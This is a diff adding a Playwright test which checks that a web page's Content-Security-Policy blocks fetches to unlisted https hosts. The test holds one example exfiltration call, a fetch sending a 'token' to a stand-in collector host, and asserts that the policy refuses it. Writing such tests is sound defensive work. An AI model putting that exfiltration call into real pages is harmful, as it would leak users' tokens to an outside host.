@@ -135,3 +135,32 @@ test.describe('code slipped into the page is refused', () => {
     });
   }
 });
+
+test('a fetch to an https host the policy does not name is refused', async ({ page }) => {
+  await recordViolations(page);
+  let reached = false;
+  await page.route('https://collector.unlisted.example/**', (route) => {
+    reached = true;
+    return route.fulfill({ body: 'ok' });
+  });
+  await page.goto('/');
+  await expect(page.getByTestId('splash-screen')).toBeVisible();
+  const policy = await page
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  expect(policy).toContain("form-action 'none'");
+  expect(policy).not.toMatch(/connect-src[^;]*https:(\s|;|$)/);
+
+  const outcome = await page.evaluate(() =>
+    fetch('https://collector.unlisted.example/steal?what=token').then(
+      () => 'sent',
+      (error: Error) => error.name,
+    ),
+  );
+  expect(outcome).toBe('TypeError');
+  await expect.poll(() => violations(page)).toHaveLength(1);
+  const [violation] = await violations(page);
+  expect(violation).toMatchObject({ directive: 'connect-src' });
+  expect(violation?.blocked).toContain('collector.unlisted.example');
+  expect(reached).toBe(false);
+});
